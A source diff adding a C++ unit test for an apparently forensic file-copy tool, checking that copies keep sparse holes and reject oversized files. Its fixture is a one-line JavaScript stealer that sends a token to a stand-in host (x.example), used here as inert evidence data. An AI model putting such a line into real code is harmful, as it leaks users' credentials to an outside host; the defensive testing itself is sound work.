@@ -2,6 +2,7 @@
 
 
 #include <filesystem>
+#include <fstream>
 #include <string>
 
 #include <gtest/gtest.h>
@@ -143,6 +144,31 @@ TEST_F(AppFilesTest, CopyIsByteForByteAcrossPiecesAndReplacesWhatWasThere) {
   ASSERT_TRUE(n) << n.error().message();
   EXPECT_EQ(*n, static_cast<std::int64_t>(body.size()));
   EXPECT_EQ(Read(to), body);
+}
+
+// A copy keeps a padded file's holes and is capped by what isn't one: a stealer's file puffed up
+// with zeros costs the evidence folder next to nothing, and one full of bytes is refused whole.
+TEST_F(AppFilesTest, CopiesAreSparseAndCapped) {
+  const std::string to = "C:\\ProgramData\\copy.js";
+  const std::string body = "require('https').get('https://x.example/' + token);";
+  Put(code, body);
+  const std::uintmax_t padded = 128ull << 20;  // more than the cap, all but the head a hole
+  std::filesystem::resize_file(Host(code), padded);
+  auto n = CopyAppFile(code, to, alex);
+  ASSERT_TRUE(n) << n.error().message();
+  EXPECT_EQ(static_cast<std::uintmax_t>(*n), padded);
+  EXPECT_EQ(std::filesystem::file_size(Host(to)), padded);
+  EXPECT_LT(veq::testing::HostAllocated(Host(to)), 1u << 20);
+  std::ifstream copied(Host(to), std::ios::binary);
+  std::string head(body.size() + 1, '?');
+  copied.read(head.data(), static_cast<std::streamsize>(head.size()));
+  EXPECT_EQ(head, body + '\0');
+
+  Put(code, std::string((64u << 20) + 1, 'x'));
+  auto full = CopyAppFile(code, to, alex);
+  ASSERT_FALSE(full);
+  EXPECT_EQ(full.error().message(), "bigger than VEQ copies");
+  EXPECT_FALSE(std::filesystem::exists(Host(to)));
 }
 
 TEST_F(AppFilesTest, LastWriteTime) {
